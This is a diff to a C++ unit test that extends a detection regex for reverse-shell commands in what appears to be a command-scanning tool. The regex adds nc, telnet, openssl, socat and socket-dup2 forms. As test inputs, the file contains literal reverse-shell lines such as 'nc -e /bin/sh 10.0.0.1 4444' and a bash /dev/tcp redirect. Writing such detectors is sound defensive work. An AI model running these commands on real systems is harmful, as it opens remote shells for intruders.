@@ -217,13 +217,23 @@ TEST(BuiltinRules, ReverseShellHitIsThePatternsFirstMatch) {
   expect_as_pattern(
       "net.reverse-shell",
       "\\b(nc|ncat|netcat)\\b[^|;&\\n]*\\s(-[a-z]*e[a-z]*|--exec|--sh-exec)\\b|/dev/(tcp|udp)/|"
-      "\\b(ba)?sh\\s+-i\\s*[>]&",
+      "\\b(ba)?sh\\s+-i\\s*[>]&|"
+      "(?<![^\\s|/;&(])(ba|da|z|k)?sh(\\s+-[a-z]+|\\s*\\d?[<>]&?\\s*[^\\s|;&<>]+)*\\s*\\|\\s*"
+      "(nc|ncat|netcat|telnet|openssl\\s+s_client)\\b|"
+      "\\b(nc|ncat|netcat|telnet)\\b[^\\n|;&]*\\|\\s*(\\S*/)?(ba|da|z|k)?sh\\b|"
+      "\\bsocat\\b[^\\n|;&]*\\b(tcp|udp|sctp|openssl|ssl|socks|proxy)[\\w-]*:[^\\n|;&]*\\b(exec|system):|"
+      "\\bsocat\\b[^\\n|;&]*\\b(exec|system):[^\\n|;&]*\\b(tcp|udp|sctp|openssl|ssl|socks|proxy)[\\w-]*:|"
+      "(socket\\.socket|fsockopen|tcpsocket\\.(open|new)|socket\\s*\\(\\s*\\w+\\s*,\\s*pf_inet|io::socket::inet|"
+      "net\\.socket|net\\.connect|createconnection)[^\\n]*(dup2|/bin/(ba|da|z|k)?sh\\b|pty\\.spawn|"
+      "\\bsh\\s+-i\\b|cmd\\.exe)|"
+      "(/bin/(ba|da|z|k)?sh\\b|cmd\\.exe)[^\\n]*(net\\.socket|net\\.connect|createconnection)",
       {"nc -e /bin/sh 10.0.0.1 4444", "NC -E sh h 1", "ncat --exec sh h 1", "netcat -lve sh", "sync -e x",
        "rsync -a --exclude x / y", "once -e", "nc_x -e", "x_nc -e", "ncat_ -e", "nc\xC3\xA9 -e x", "\xC3\xA9nc -e x",
        "bash -i >& /dev/tcp/10.0.0.1/8080 0>&1", "cat < /dev/udp/h/53", "sh -i>&x", "ls 2>&1", "ls /dev/tcpx/",
        "echo nc; -e", "nc x | -e", "ncats -e", "nc -e x # " + std::string(600, 'y')},
       {"nc", "ncat", "netcat", "sync", " ", "-e", "-", "--exec", "/dev/tcp/", "/dev/udp", "sh", "ba", "-i", ">&",
-       ">", "&", "x", "_", ";", "|", "\n", "NC", "\xC3\xA9"},
+       ">", "&", "x", "_", ";", "|", "\n", "NC", "\xC3\xA9", "telnet", "openssl s_client", "socat ", "tcp:", "exec:",
+       "/bin/sh", "2"},
       7);
 }
 
